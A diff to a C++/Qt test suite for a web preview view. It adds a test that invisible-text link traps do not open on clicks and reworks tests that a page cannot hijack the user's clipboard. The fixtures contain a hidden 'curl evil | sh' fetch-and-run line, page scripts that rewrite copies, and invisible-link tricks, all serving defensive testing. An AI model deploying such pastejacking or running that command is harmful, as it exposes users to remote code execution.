@@ -1,6 +1,7 @@
 #include "library/preview/previewpage.h"
 #include "library/preview/previewschemehandler.h"
 #include "library/preview/previewview.h"
+#include "platform/window/pasteboard.h"
 #include "platform/window/recordingworkspace.h"
 #include "platform/userdefaults.h"
 #include "shared/window/weblinks.h"
@@ -595,6 +596,71 @@ TEST_F(PreviewViewTest, OnlyAVisibleLinkOfTheNoteTheUserChoseLeaves)
         EXPECT_EQ(request.target, QStringLiteral("https://example.org/shown"));
 }
 
+// A link may cover the page with text that draws nothing: blanks of every kind, format
+// characters, or letters in the colour of what lies behind them. One click on what
+// looks like empty space opens nothing; the same link with text that shows opens.
+TEST_F(PreviewViewTest, ALinkWhoseTextDrawsNothingHasNoVisibleText)
+{
+    struct Case
+    {
+        const char *what;
+        QString text;
+        QString style;
+        // Where the user clicks, down the page: the upper half is white, the lower dark.
+        double down;
+        bool opens;
+    };
+    const auto many = [](const char16_t *piece) { return QString::fromUtf16(piece).repeated(400); };
+    const QList<Case> cases = {
+        {"Hangul fillers", many(u"\u3164\u115F\uFFA0\u1160"), QString(), 0.75, false},
+        {"braille blanks", many(u"\u2800"), QString(), 0.75, false},
+        {"format characters and spaces", many(u"\u200B\u2060\u00AD\u3000\u2028 "), QString(),
+         0.75, false},
+        {"text the colour of the page", many(u"hidden words "), QStringLiteral("color:#fff;"),
+         0.25, false},
+        {"text the colour of what lies behind it", many(u"hidden words "),
+         QStringLiteral("color:rgb(18,52,86);"), 0.75, false},
+        {"text filled with nothing", many(u"hidden words "),
+         QStringLiteral("-webkit-text-fill-color:transparent;"), 0.75, false},
+        {"text that shows on the dark", many(u"shown words "), QString(), 0.75, true},
+        {"text that shows on the white", many(u"shown words "), QString(), 0.25, true},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.what);
+        workspace.requests.clear();
+        ASSERT_TRUE(showAndWait(
+            QStringLiteral("<div style=\"position:fixed;left:0;top:0;width:100%;height:100%;"
+                           "background:rgb(18,52,86)\"></div>"
+                           "<div style=\"position:relative;height:50%;background:#fff\"></div>"
+                           "<a id=\"trap\" href=\"https://example.org/%3\" style=\"position:"
+                           "fixed;left:0;top:20px;width:100%;height:calc(100% - 20px);font-size:40px;"
+                           "word-break:break-all;overflow:hidden;text-decoration:none;%1\">%2</a>")
+                .arg(c.style, c.text, QString::fromLatin1(QUrl::toPercentEncoding(c.what)))));
+        const QString href =
+            evaluate(QStringLiteral("document.getElementById('trap').href")).toString();
+        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+        const QPoint at(view.width() / 2, int(view.height() * c.down));
+        // The pointer comes from above the link, so that the page hears it arrive (again
+        // while a page that has just loaded drops what comes before it is first drawn).
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] {
+                QTest::mouseMove(target, QPoint(1, 1));
+                QTest::mouseMove(target, at);
+                return QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 500);
+            },
+            10000));
+        QTest::mouseClick(target, Qt::LeftButton, {}, at);
+        if (c.opens) {
+            EXPECT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); },
+                                        loadTimeout));
+        } else {
+            QTest::qWait(1000); // fixed: nothing may leave
+            QCoreApplication::processEvents();
+            EXPECT_TRUE(workspace.requests.isEmpty());
+        }
+    }
+}
+
 TEST_F(PreviewViewTest, ClickedLinkGoesThroughTheConfirmationWhenAsked)
 {
     UserDefaults::standard().setBool(false, QLatin1String(WebLinks::warningKey));
@@ -913,8 +979,7 @@ TEST_F(PreviewViewTest, NoHostNameOfAPageIsLookedUp)
 
 TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
 {
-    QClipboard *clipboard = QGuiApplication::clipboard();
-    clipboard->setText(QStringLiteral("the user's own"));
+    Pasteboard::general().setText(QStringLiteral("the user's own"));
     const QString fragment = QStringLiteral(
         "<p id=\"shown\">visible words</p>"
         "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
@@ -927,6 +992,7 @@ TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
         "  window.handled = true; }"
         "document.addEventListener('copy', rewrite);"
         "document.addEventListener('mouseup', function () {"
+        "  if (window.tries++) return;"
         "  select(document, document.getElementById('hidden'));"
         "  try { document.execCommand('copy'); } catch (e) {}"
         "  try { document.execCommand('cut'); } catch (e) {}"
@@ -941,32 +1007,39 @@ TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
         "  document.close(); document.addEventListener('copy', rewrite);"
         "  Promise.resolve(navigator.clipboard ? navigator.clipboard.writeText('async')"
         "    .catch(function () {}) : null).then(function () { window.settled = true; });"
-        "  window.tries++; });"
+        "  });"
         "</script>");
     ASSERT_TRUE(showAndWait(fragment));
     userClick(QStringLiteral("shown"));
     ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
     ASSERT_TRUE(answers(QStringLiteral("window.settled === true"), true));
     QCoreApplication::processEvents();
-    EXPECT_EQ(clipboard->text().toStdString(), "the user's own");
+    EXPECT_EQ(Pasteboard::general().text().toStdString(), "the user's own");
 
     // Our own Copy takes what the user selected, and the page's handler never sees it.
-    evaluate(QStringLiteral("select(document, document.getElementById('shown')); true"));
+    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+    TestSupport::dragAcross(
+        target, TestSupport::characterEdge(view.page(), QStringLiteral("shown"), 0, false),
+        TestSupport::characterEdge(view.page(), QStringLiteral("shown"), -1, true));
+    // The page's listeners went with the document it opened anew: nothing moves the
+    // selection the drag made.
+    ASSERT_TRUE(answers(QStringLiteral("String(getSelection())"), QStringLiteral("visible words")));
     view.triggerPageAction(QWebEnginePage::Copy);
     EXPECT_TRUE(QTest::qWaitFor(
-        [&] { return clipboard->text() == QStringLiteral("visible words"); }, loadTimeout))
-        << clipboard->text().toStdString();
+        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); },
+        loadTimeout))
+        << Pasteboard::general().text().toStdString();
     EXPECT_EQ(evaluate(QStringLiteral("String(window.handled)")).toString(),
               QStringLiteral("undefined"));
 }
 
 // A frame in a shadow root lends the page its realm's execCommand during the user's
-// click; and the page moves the selection to a hidden line as the user presses Ctrl+C
-// or opens the menu. The clipboard gets the user's selection or nothing.
+// click; and the page moves the selection to a hidden line as the user releases the
+// button, presses Ctrl+C or opens the menu. The clipboard gets what the user selected
+// by dragging, or nothing.
 TEST_F(PreviewViewTest, CopyTakesWhatTheUserSelectedWhateverThePageDoes)
 {
-    QClipboard *clipboard = QGuiApplication::clipboard();
-    clipboard->setText(QStringLiteral("the user's own"));
+    Pasteboard::general().setText(QStringLiteral("the user's own"));
     const QString fragment = QStringLiteral(
         "<p id=\"shown\">visible words</p>"
         "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
@@ -994,32 +1067,31 @@ TEST_F(PreviewViewTest, CopyTakesWhatTheUserSelectedWhateverThePageDoes)
     ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
     QTest::qWait(200); // fixed: a write of the page's would have come by now
     QCoreApplication::processEvents();
-    EXPECT_EQ(clipboard->text().toStdString(), "the user's own");
+    EXPECT_EQ(Pasteboard::general().text().toStdString(), "the user's own");
 
     QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+    int drags = 1;
     const auto userSelects = [&] {
-        ASSERT_TRUE(answers(QStringLiteral("select(document, document.getElementById('shown'));"
-                                           "String(getSelection())"),
-                            QStringLiteral("visible words")));
-        ASSERT_TRUE(QTest::qWaitFor(
-            [&] { return view.selectedText() == QStringLiteral("visible words"); }, 10000));
+        TestSupport::dragAcross(
+            target, TestSupport::characterEdge(view.page(), QStringLiteral("shown"), 0, false),
+            TestSupport::characterEdge(view.page(), QStringLiteral("shown"), -1, true));
+        ASSERT_TRUE(answers(QStringLiteral("window.tries"), ++drags));
     };
     // Ctrl+C.
     userSelects();
     view.activateWindow();
     target->setFocus();
     ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
-    QTest::keyClick(target, Qt::Key_C, Qt::ControlModifier);
-    EXPECT_TRUE(QTest::qWaitFor(
-        [&] { return clipboard->text() == QStringLiteral("visible words"); }, 10000))
-        << clipboard->text().toStdString();
-
-    // The page moves the selection as the Ctrl key goes down; input reaches it apart
-    // from the scripts, so the next selection is made once that has happened.
+    QTest::keyPress(target, Qt::Key_Control);
     ASSERT_TRUE(answers(QStringLiteral("window.keys > 0"), true));
+    QTest::keyClick(target, Qt::Key_C, Qt::ControlModifier);
+    QTest::keyRelease(target, Qt::Key_Control);
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); }, 10000))
+        << Pasteboard::general().text().toStdString();
 
     // The menu's Copy, after a right click the page answers by moving the selection.
-    clipboard->setText(QStringLiteral("the user's own"));
+    Pasteboard::general().setText(QStringLiteral("the user's own"));
     userSelects();
     userClick(QStringLiteral("shown"), Qt::RightButton);
     QMenu *menu = nullptr;
@@ -1039,8 +1111,8 @@ TEST_F(PreviewViewTest, CopyTakesWhatTheUserSelectedWhateverThePageDoes)
     copy->trigger();
     menu->close();
     EXPECT_TRUE(QTest::qWaitFor(
-        [&] { return clipboard->text() == QStringLiteral("visible words"); }, 10000))
-        << clipboard->text().toStdString();
+        [&] { return Pasteboard::general().text() == QStringLiteral("visible words"); }, 10000))
+        << Pasteboard::general().text().toStdString();
 }
 
 TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePreview)
